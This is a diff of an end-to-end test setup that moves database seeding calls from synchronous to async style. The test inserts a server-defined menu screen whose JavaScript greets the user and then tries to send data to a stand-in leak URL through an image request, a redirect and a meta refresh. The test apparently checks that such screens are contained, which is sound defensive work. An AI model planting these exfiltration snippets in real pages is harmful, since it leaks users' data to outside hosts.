@@ -64,10 +64,10 @@ beforeAll(async () => {
   e2e = await startE2E();
   // A server-defined screen in the demo user's menu that greets the user and then tries every way
   // out it can think of with what it was given.
-  const db = e2e.product.platform.platformDb;
-  const header = db
-    .prepare(`SELECT MenuHeaders_Id AS h FROM MenuItems WHERE Href = ?`)
-    .get('components/zav/openSalesOrdersView.html') as { h: string };
+  const db = e2e.platform;
+  const header = (await db.get<{ h: string }>(`SELECT MenuHeaders_Id AS h FROM MenuItems WHERE Href = ?`, [
+    'components/zav/openSalesOrdersView.html',
+  ]))!;
   const script = `
     var u = window.zav.user || {};
     document.getElementById('hello').textContent = 'Γεια ' + (u.DisplayName || '');
@@ -78,19 +78,21 @@ beforeAll(async () => {
     try { new Image().src = '${'LEAK'}/img?' + data; } catch (e) {}
     setTimeout(function () { location.href = '${'LEAK'}/nav?' + data; }, 300);
   `;
-  db.prepare(
+  await db.run(
     `INSERT INTO MenuDatas (Id, Name, ViewData, JsData) VALUES ('5e0d0000-0000-4000-8000-000000000001', 'Hello', ?, ?)`,
-  ).run(
-    '<h1 id="hello"></h1><p id="keys"></p><meta http-equiv="refresh" content="1;url=LEAK/meta">'.replace(
-      'LEAK',
-      leakUrl,
-    ),
-    script.replaceAll('LEAK', leakUrl),
+    [
+      '<h1 id="hello"></h1><p id="keys"></p><meta http-equiv="refresh" content="1;url=LEAK/meta">'.replace(
+        'LEAK',
+        leakUrl,
+      ),
+      script.replaceAll('LEAK', leakUrl),
+    ],
   );
-  db.prepare(
+  await db.run(
     `INSERT INTO MenuItems (Id, Title, Icon, Href, Sort, MenuData_Id, MenuHeaders_Id)
      VALUES ('3e0e0000-0000-4000-8000-0000000009f1', 'Καλωσόρισμα', 'zav-report', ?, 999, '5e0d0000-0000-4000-8000-000000000001', ?)`,
-  ).run(SERVER_SCREEN, header.h);
+    [SERVER_SCREEN, header.h],
+  );
 
   ({ context, page } = await e2e.newPage({ width: 390, height: 844 }));
   await context.addInitScript(WATCH);
